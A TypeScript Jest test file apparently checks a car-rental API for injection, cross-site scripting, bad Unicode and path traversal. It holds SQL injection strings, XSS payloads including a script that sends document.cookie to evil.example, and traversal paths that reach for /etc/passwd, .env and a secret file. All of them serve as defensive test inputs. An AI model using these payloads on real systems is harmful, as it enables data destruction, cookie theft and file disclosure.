import { mkdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { sql } from 'kysely';
import { engineOf } from '../../src/db/engine';
import { escapeHtml } from '../../src/routes/invoice';
import {
  addDaysYmd,
  answerProblem,
  makeCustomer,
  readCatalog,
  recordFigures,
  rentalBody,
  send,
  sendJson,
  startShop,
  type Catalog,
  type Json,
  type Shop,
} from './support';

jest.setTimeout(60_000);

// Texts that break a query or a page built by string concatenation.
const HOSTILE = [
  "O'Brien'); DROP TABLE bookings; --",
  '" OR "1"="1',
  "1' UNION SELECT password_hash FROM users --",
  '%_\\ LIKE \\%',
  '<script>alert("x")</script>',
  '"><img src=x onerror=alert(1)>',
  "</td></tr></table><iframe src='//evil.example'>",
  'Zoë 日本 😀 ‮gnp.exe',
];

let shop: Shop;
let catalog: Catalog;
let customer: { id: number; token: string; email: string };
const figures = { hostile_texts: HOSTILE.length, fields_checked: 0, paths_refused: 0 };

beforeAll(async () => {
  shop = await startShop();
  catalog = await readCatalog(shop.db);
  customer = await makeCustomer(shop.db, shop.clock.now);
  // A small web build and a secret beside it, to try to climb out of the build folder.
  mkdirSync(join(shop.webDir, 'assets'), { recursive: true });
  writeFileSync(join(shop.webDir, 'index.html'), '<!DOCTYPE html><div id="root"></div>');
  writeFileSync(join(shop.webDir, 'assets', 'app.js'), 'console.log(1)');
  writeFileSync(join(shop.root, 'secret.txt'), 'RAHASIA');
});

afterAll(async () => {
  recordFigures('injection', figures);
  await shop?.stop();
});

async function tableCount(): Promise<number> {
  if (engineOf(shop.db) === 'postgres') {
    const tables = await sql<{ n: number }>`select count(*) as n from information_schema.tables
      where table_schema = current_schema()`.execute(shop.db);
    return Number(tables.rows[0]?.n ?? 0);
  }
  const rows = await shop.db
    .selectFrom('sqlite_master' as never)
    .select('name' as never)
    .where('type' as never, '=', 'table' as never)
    .execute();
  return rows.length;
}

describe('SQL metacharacters are stored and answered as plain text', () => {
  test.each(HOSTILE.map((text, index) => [text, index]))('%s', async (text, index) => {
    const tables = await tableCount();
    const users = await shop.db.selectFrom('users').select('id').execute();
    const day = addDaysYmd('2027-01-05', Number(index) * 3);
    const created = await sendJson(shop.base, 'POST', '/api/bookings', {
      token: customer.token,
      body: rentalBody(
        catalog.selfDrive[Number(index) % catalog.selfDrive.length] ?? 1,
        day,
        addDaysYmd(day, 1),
        {
          pickup_location: text,
          dropoff_location: text,
          customer_notes: text,
        },
      ),
    });
    expect(answerProblem(created)).toBeNull();
    expect(created.status).toBe(201);
    const booking = created.body?.data as Json;
    const code = String(booking.booking_code);
    const stored = await shop.db
      .selectFrom('bookings')
      .select(['pickup_location', 'dropoff_location', 'customer_notes'])
      .where('booking_code', '=', code)
      .executeTakeFirstOrThrow();
    expect(stored).toEqual({ pickup_location: text, dropoff_location: text, customer_notes: text });
    const read = await sendJson(shop.base, 'GET', `/api/bookings/${code}`, {
      token: customer.token,
    });
    expect(read.raw).toContain(JSON.stringify(text).slice(1, -1));
    figures.fields_checked += 3;

    const renamed = await sendJson(shop.base, 'PATCH', '/api/me', {
      token: customer.token,
      body: { name: text },
    });
    expect((renamed.body?.user as Json).name).toBe(text.trim());
    figures.fields_checked += 1;

    for (const path of [
      `/api/track?code=${encodeURIComponent(text)}&contact=${encodeURIComponent(text)}`,
      `/api/bookings/${encodeURIComponent(text)}`,
    ]) {
      const reply = await send(shop.base, {
        path,
        token: customer.token,
        from: `127.0.1.${10 + Number(index)}`,
      });
      expect(answerProblem(reply)).toBeNull();
      expect(reply.status).toBe(404);
    }
    const promo = await sendJson(shop.base, 'POST', '/api/promo/validate', {
      body: { code: text, subtotal: 1_000_000 },
    });
    expect(promo.status).toBe(422);
    const login = await sendJson(shop.base, 'POST', '/api/auth/login', {
      from: `127.0.2.${10 + Number(index)}`,
      body: { email: `${text}@example.com`, password: text },
    });
    expect([401, 422]).toContain(login.status);
    figures.fields_checked += 4;

    // Nothing was dropped, nobody was added or removed.
    expect(await tableCount()).toBe(tables);
    expect(await shop.db.selectFrom('users').select('id').execute()).toHaveLength(users.length);
  });

  test('a review stores its hostile comment and origin as they were sent', async () => {
    const day = '2027-05-01';
    const created = await sendJson(shop.base, 'POST', '/api/bookings', {
      token: customer.token,
      body: rentalBody(catalog.selfDrive[0] ?? 1, day, addDaysYmd(day, 1)),
    });
    const code = String((created.body?.data as Json).booking_code);
    await shop.db
      .updateTable('bookings')
      .set({ status: 'completed', payment_status: 'paid' })
      .where('booking_code', '=', code)
      .execute();
    const comment = `${HOSTILE[0]} ${HOSTILE[4]}`;
    const reply = await sendJson(shop.base, 'POST', `/api/bookings/${code}/review`, {
      token: customer.token,
      body: { rating: 4, comment, customer_origin: HOSTILE[1] },
    });
    expect(reply.status).toBe(201);
    const review = await shop.db
      .selectFrom('reviews')
      .select(['comment', 'customer_origin'])
      .where('user_id', '=', customer.id)
      .executeTakeFirstOrThrow();
    expect(review).toEqual({ comment, customer_origin: HOSTILE[1] });
    figures.fields_checked += 2;
  });
});

describe('the invoice page escapes what customers wrote', () => {
  test('names, places and notes holding HTML come out as text', async () => {
    const name = '<b onmouseover="alert(1)">Budi</b>';
    await shop.db.updateTable('users').set({ name }).where('id', '=', customer.id).execute();
    const notes = '<script>document.location="//evil.example/?c="+document.cookie</script>';
    const pickup = "<img src=x onerror='alert(2)'>";
    const day = '2027-06-01';
    const created = await sendJson(shop.base, 'POST', '/api/bookings', {
      token: customer.token,
      body: rentalBody(catalog.selfDrive[0] ?? 1, day, addDaysYmd(day, 1), {
        customer_notes: notes,
        pickup_location: pickup,
        dropoff_location: '"><svg onload=alert(3)>',
      }),
    });
    const code = String((created.body?.data as Json).booking_code);
    const page = await send(shop.base, {
      path: `/invoice/${code}`,
      headers: { accept: 'text/html' },
    });
    expect(page.status).toBe(200);
    expect(page.headers['content-type']).toMatch(/^text\/html/);
    for (const raw of [name, pickup, '"><svg onload=alert(3)>']) {
      expect(page.raw).not.toContain(raw);
      expect(page.raw).toContain(escapeHtml(raw));
    }
    // The notes are the customer's own: the page leaves them off altogether.
    expect(page.raw).not.toContain(escapeHtml(notes));
    expect(page.raw).not.toMatch(/<script|<img|<svg|<iframe|<b /i);
    figures.fields_checked += 4;
  });
});

describe('text that cannot be stored or shows nothing is refused', () => {
  const invisible: [string, string][] = [
    ['a zero-width space', '\u200B'],
    ['zero-width joiners', '\u200C\u200D\u2060'],
    ['a byte order mark', '\uFEFF'],
    ['no-break and ideographic spaces', '\u00A0\u3000'],
    ['a Hangul filler', '\u3164'],
    ['a blank braille cell', '\u2800'],
    ['bidi marks between spaces', ' \u200E\u202E '],
    ['a soft hyphen and a variation selector', '\u00AD\uFE0F'],
  ];

  test.each(invisible)('%s is no pick-up place and no name', async (_what, text) => {
    const before = await shop.db.selectFrom('bookings').select('id').execute();
    const booking = await sendJson(shop.base, 'POST', '/api/bookings', {
      token: customer.token,
      body: rentalBody(catalog.selfDrive[0] ?? 1, '2027-08-01', '2027-08-02', {
        pickup_location: text,
      }),
    });
    expect(booking.status).toBe(422);
    expect(answerProblem(booking)).toBeNull();
    expect(Object.keys(booking.body?.errors as Json)).toEqual(['pickup_location']);
    expect(await shop.db.selectFrom('bookings').select('id').execute()).toHaveLength(before.length);
    const renamed = await sendJson(shop.base, 'PATCH', '/api/me', {
      token: customer.token,
      body: { name: text },
    });
    expect(renamed.status).toBe(422);
    expect(Object.keys(renamed.body?.errors as Json)).toEqual(['name']);
  });

  test('visible text with invisible characters inside is kept as sent', async () => {
    const place = 'Hang\u200BNadim \u{1F697}';
    const booking = await sendJson(shop.base, 'POST', '/api/bookings', {
      token: customer.token,
      body: rentalBody(catalog.selfDrive[1] ?? 1, '2027-08-05', '2027-08-06', {
        pickup_location: place,
      }),
    });
    expect(booking.status).toBe(201);
    expect((booking.body?.data as Json).pickup_location).toBe(place);
  });

  const surrogates: [string, Json][] = [
    ['a lone high surrogate as a place', { pickup_location: 'Batam \uD800' }],
    ['a lone low surrogate in the notes', { customer_notes: 'x\uDC00y' }],
    ['a reversed pair as the drop-off', { dropoff_location: '\uDE00\uD83D' }],
  ];

  test.each(surrogates)('%s is refused before anything is stored', async (_what, fields) => {
    const before = await shop.db.selectFrom('bookings').select('id').execute();
    const reply = await sendJson(shop.base, 'POST', '/api/bookings', {
      token: customer.token,
      body: rentalBody(catalog.selfDrive[2] ?? 1, '2027-08-10', '2027-08-11', fields),
    });
    expect(reply.status).toBe(422);
    expect(answerProblem(reply)).toBeNull();
    expect(reply.body?.errors).toEqual({
      [Object.keys(fields)[0] ?? '']: ['Data berisi karakter yang tidak diizinkan.'],
    });
    expect(await shop.db.selectFrom('bookings').select('id').execute()).toHaveLength(before.length);
  });

  test('a lone surrogate in a name, a query or a key is refused too', async () => {
    const renamed = await sendJson(shop.base, 'PATCH', '/api/me', {
      token: customer.token,
      body: { name: 'Budi \uDBFF' },
    });
    expect(renamed.status).toBe(422);
    const stored = await shop.db
      .selectFrom('users')
      .select('name')
      .where('id', '=', customer.id)
      .executeTakeFirstOrThrow();
    expect(stored.name.isWellFormed()).toBe(true);
    const keyed = await sendJson(shop.base, 'POST', '/api/promo/validate', {
      body: { code: 'HEMAT', subtotal: 100_000, ['\uD800']: 1 },
    });
    expect(keyed.status).toBe(422);
    expect(answerProblem(keyed)).toBeNull();
  });
});

describe('paths that try to leave the media and web folders answer 404', () => {
  const attempts = [
    '/api/media/../shop.sqlite',
    '/api/media/../../secret.txt',
    '/api/media/%2e%2e/shop.sqlite',
    '/api/media/%2E%2E/%2E%2E/secret.txt',
    '/api/media/..%2fshop.sqlite',
    '/api/media/..%2Fsecret.txt',
    '/api/media/%2e%2e%2fshop.sqlite',
    '/api/media/..%5cshop.sqlite',
    '/api/media/%252e%252e/shop.sqlite',
    '/api/media/vehicles/..%2f..%2fshop.sqlite',
    '/api/media//etc/passwd',
    '/api/media/%2fetc%2fpasswd',
    '/api/media/etc/passwd%00.png',
    '/api/media/vehicles/%00',
    '/api/media/C:%5cWindows%5cwin.ini',
    '/api/media/kyc/',
    '/api/media/.env',
    '/../secret.txt',
    '/%2e%2e/secret.txt',
    '/assets/..%2f..%2fsecret.txt',
    '/assets/%2e%2e/%2e%2e/secret.txt',
    '//etc/passwd',
    '/%2fetc%2fpasswd',
    '/..%5c..%5csecret.txt',
    '/index.html%00.js',
  ];

  test.each(attempts)('%s', async (path) => {
    const reply = await send(shop.base, { path });
    expect(reply.status).toBe(404);
    expect(reply.raw).not.toContain('RAHASIA');
    expect(reply.raw).not.toContain('SQLite format');
    expect(reply.raw).not.toContain('root:');
    if (path.startsWith('/api/')) expect(answerProblem(reply)).toBeNull();
    figures.paths_refused += 1;
  });

  test('identity documents are never served, even by their exact path', async () => {
    mkdirSync(join(shop.mediaDir, 'kyc'), { recursive: true });
    writeFileSync(join(shop.mediaDir, 'kyc', 'ktp.png'), 'KTP');
    for (const path of [
      '/api/media/kyc/ktp.png',
      '/api/media/%6byc/ktp.png',
      '/api/media/./kyc/ktp.png',
      '/api/media/vehicles/../kyc/ktp.png',
      '/api/media/kyc//ktp.png',
    ]) {
      const reply = await send(shop.base, { path });
      expect(reply.status).toBe(404);
      expect(reply.raw).not.toContain('KTP');
    }
    // An ordinary picture still is.
    const picture = await send(shop.base, { path: '/api/media/vehicles/toyota-avanza.png' });
    expect(picture.status).toBe(200);
    expect(picture.headers['content-type']).toBe('image/png');
  });
});

describe('security headers', () => {
  function frameDenied(headers: Record<string, unknown>): boolean {
    const csp = String(headers['content-security-policy'] ?? '');
    return (
      /frame-ancestors\s+'none'/.test(csp) ||
      /^(deny|sameorigin)$/i.test(String(headers['x-frame-options'] ?? ''))
    );
  }

  test.each([
    ['the web app', '/'],
    ['an app page', '/pesanan'],
    ['the invoice page', '/invoice/LNT-20261220-ZZZZ9999'],
  ])('%s', async (_name, path) => {
    let target = path;
    if (path.startsWith('/invoice/')) {
      const created = await sendJson(shop.base, 'POST', '/api/bookings', {
        token: customer.token,
        body: rentalBody(catalog.selfDrive[0] ?? 1, '2027-07-01', '2027-07-02'),
      });
      target = `/invoice/${String((created.body?.data as Json).booking_code)}`;
    }
    const reply = await send(shop.base, { path: target, headers: { accept: 'text/html' } });
    expect(reply.status).toBe(200);
    const headers = reply.headers as Record<string, unknown>;
    expect(headers['content-security-policy']).toEqual(expect.stringContaining('default-src'));
    expect(String(headers['content-security-policy'])).not.toMatch(/script-src[^;]*'unsafe-eval'/);
    expect(headers['x-content-type-options']).toBe('nosniff');
    expect(frameDenied(headers)).toBe(true);
    expect(headers['referrer-policy']).toEqual(expect.any(String));
  });

  test('API answers and media are not sniffed or framed into pages', async () => {
    const api = await send(shop.base, { path: '/api/config' });
    expect(api.headers['x-content-type-options']).toBe('nosniff');
    const media = await send(shop.base, { path: '/api/media/vehicles/toyota-avanza.png' });
    expect(media.headers['x-content-type-options']).toBe('nosniff');
    expect(String(media.headers['content-security-policy'])).toContain("default-src 'none'");
  });
});
